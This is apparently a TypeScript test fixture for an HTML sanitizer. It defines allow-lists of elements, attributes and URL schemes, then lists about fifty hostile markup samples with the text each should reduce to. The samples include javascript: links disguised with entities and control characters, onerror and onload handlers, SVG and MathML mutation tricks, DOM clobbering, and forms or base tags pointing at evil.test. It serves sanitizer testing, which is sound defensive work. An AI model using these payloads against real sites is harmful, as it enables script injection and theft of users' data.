// Server markup built to run script, load something, escape the allow-list or hijack the page,
// for the unit tests of formatted text and for the browser test that shows it in a real engine.
// Every payload that would run calls `alert` and sets `window.__ran`, so either one gives it away.

/** What formatted text may hold once rebuilt: these elements, these attributes, these addresses. */
export const ALLOWED_ELEMENTS: ReadonlySet<string> = new Set(
  (
    'p br b strong i em u small sub sup span div ul ol li h1 h2 h3 h4 h5 h6 a img ' +
    'table thead tbody tfoot tr th td caption blockquote'
  ).split(' '),
);
export const ALLOWED_ATTRIBUTES: ReadonlySet<string> = new Set(
  'href src alt title width height colspan rowspan'.split(' '),
);
/** An address as a browser reads it (blanks and controls left out) must begin so. */
export const ALLOWED_ADDRESS = /^(?:https:|mailto:|tel:)/i;

const RUN = 'alert(1);window.__ran=1';

/** A name, the markup, and the words a reader sees of what is kept. */
export const HOSTILE_MARKUP: readonly [string, string, string][] = [
  ['a javascript: link', `<a href="javascript:${RUN}">ok</a>`, 'ok'],
  ['a javascript: link in capitals', `<a href="JaVaScRiPt:${RUN}">ok</a>`, 'ok'],
  [
    'a javascript: link written in entities',
    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}">ok</a>`,
    'ok',
  ],
  ['a javascript: link in hex entities', `<a href="&#x6A;avascript&colon;${RUN}">ok</a>`, 'ok'],
  ['a javascript: link split by a tab', `<a href="java&#9;script:${RUN}">ok</a>`, 'ok'],
  ['a javascript: link split by a newline', `<a href="java&NewLine;script:${RUN}">ok</a>`, 'ok'],
  ['a javascript: link behind blanks and a tab', `<a href="  java\tscript:${RUN}">ok</a>`, 'ok'],
  ['a javascript: link behind a control', `<a href="&#1;javascript:${RUN}">ok</a>`, 'ok'],
  ['a vbscript: link', '<a href="VBScript:msgbox(1)">ok</a>', 'ok'],
  [
    'a data:text/html link',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">ok</a>',
    'ok',
  ],
  [
    'a data: link in entities',
    `<a href="&#100;ata:text/html,<script>${RUN}</script>">ok</a>`,
    'ok',
  ],
  ['a javascript: picture', `<img src="javascript:${RUN}" alt="ok">`, ''],
  ['a javascript: picture split by a tab', `<img src="java\tscript:${RUN}">`, ''],
  ['a data: svg picture', `<img src="data:image/svg+xml,<svg onload=${RUN}>">`, ''],
  ['a picture of another host without a scheme', '<img src="//evil.test/a.png">', ''],
  ['a picture that fails and runs its handler', `<img src=x onerror="${RUN}">`, ''],
  [
    'handlers on text elements',
    `<p onclick="${RUN}" ONMOUSEOVER="${RUN}"><b onfocus="${RUN}" tabindex=0>ok</b></p>`,
    'ok',
  ],
  ['a handler on the body', `<body onload="${RUN}">ok</body>`, 'ok'],
  ['a script', `<script>${RUN}</script>ok`, 'ok'],
  ['an svg that runs when loaded', `<svg onload="${RUN}"><circle r="5"></circle></svg>ok`, 'ok'],
  [
    'an svg link',
    `<svg><a xlink:href="javascript:${RUN}"><text y="10">gone</text></a></svg>ok`,
    'ok',
  ],
  [
    'html inside an svg foreign object',
    `<svg><foreignObject><img src=x onerror="${RUN}">gone</foreignObject></svg>ok`,
    'ok',
  ],
  [
    'a style inside math inside a table',
    `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`,
    '',
  ],
  [
    'a form closed inside math',
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${RUN}">`,
    '',
  ],
  ['math with an html link', `<math><mi><a href="javascript:${RUN}">gone</a></mi></math>ok`, 'ok'],
  [
    // Read again where script runs, the title would close the no-script and free the picture.
    'a no-script title that closes it',
    `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
    '',
  ],
  [
    'a title that looks like markup',
    `<a href="https://marqel.test/" title="&lt;/a&gt;&lt;img src=x onerror=${RUN}&gt;">ok</a>`,
    'ok',
  ],
  [
    'an alternative text that looks like markup',
    `<img src="https://c.test/a.png" alt="<img src=x onerror=${RUN}>">`,
    '',
  ],
  ['a template', `<template><img src=x onerror="${RUN}">gone</template>ok`, 'ok'],
  ['a frame of its own document', `<iframe srcdoc="<script>${RUN}</script>"></iframe>ok`, 'ok'],
  ['a frame of a javascript: address', `<iframe src="javascript:${RUN}">gone</iframe>ok`, 'ok'],
  [
    'a form that posts elsewhere',
    `<form action="https://evil.test/"><input name="pw"><button formaction="javascript:${RUN}">go</button></form>`,
    'go',
  ],
  ['a base address', '<base href="https://evil.test/">ok', 'ok'],
  ['a refresh', `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">ok`, 'ok'],
  ['a style sheet link', '<link rel="stylesheet" href="https://evil.test/a.css">ok', 'ok'],
  ['an object', `<object data="javascript:${RUN}">gone</object>ok`, 'ok'],
  ['an embed', `<embed src="javascript:${RUN}">ok`, 'ok'],
  [
    'a picture set',
    '<img src="https://c.test/a.png" srcset="https://evil.test/a.png 1x, https://evil.test/b.png 2x">',
    '',
  ],
  [
    'a map area',
    `<img src="https://c.test/a.png" usemap="#m"><map name="m"><area href="javascript:${RUN}"></map>`,
    '',
  ],
  [
    'style attributes',
    '<p style="position:fixed;inset:0;background:url(https://evil.test/)">ok</p>',
    'ok',
  ],
  ['a style element', '<style>*{display:none}</style>ok', 'ok'],
  [
    'clobbering by name',
    '<img name="cookie" src="https://c.test/a.png"><form name="body">ok</form>',
    'ok',
  ],
  [
    'clobbering by id',
    '<a id="defaultView" href="https://marqel.test/">ok</a><form id="x"></form>',
    'ok',
  ],
  [
    'a link that opens a window with its opener',
    '<a href="https://marqel.test/" target="_blank" rel="opener" ping="https://evil.test/">ok</a>',
    'ok',
  ],
  ['custom elements', `<x-evil onclick="${RUN}">ok</x-evil><p is="x-evil">!</p>`, 'ok!'],
  ['data and aria attributes', '<p data-x="1" aria-hidden="true" class="x" dir="rtl">ok</p>', 'ok'],
  [
    'media that runs when it fails',
    `<video><source onerror="${RUN}">gone</video><audio src=x onerror="${RUN}"></audio>ok`,
    'ok',
  ],
  ['a field that takes focus', `<input autofocus onfocus="${RUN}">ok`, 'ok'],
  [
    'details that run when opened',
    `<details open ontoggle="${RUN}"><summary>ok</summary></details>`,
    'ok',
  ],
  ['a text box', `<textarea><img src=x onerror="${RUN}"></textarea>ok`, 'ok'],
  ['a choice', `<select><option><img src=x onerror="${RUN}">gone</option></select>ok`, 'ok'],
  ['a title element', `<title><img src=x onerror="${RUN}"></title>ok`, 'ok'],
  [
    'old raw-text elements',
    `<xmp><img src=x onerror="${RUN}"></xmp><noembed>gone</noembed>ok`,
    'ok',
  ],
  ['comments and processing instructions', `<!--<img src=x onerror="${RUN}">--><?x y?>ok`, 'ok'],
  ['a character data section', `<![CDATA[<img src=x onerror="${RUN}">]]>ok`, ']]>ok'],
  ['plain text to the end', `ok<plaintext><img src=x onerror="${RUN}">`, 'ok'],
];
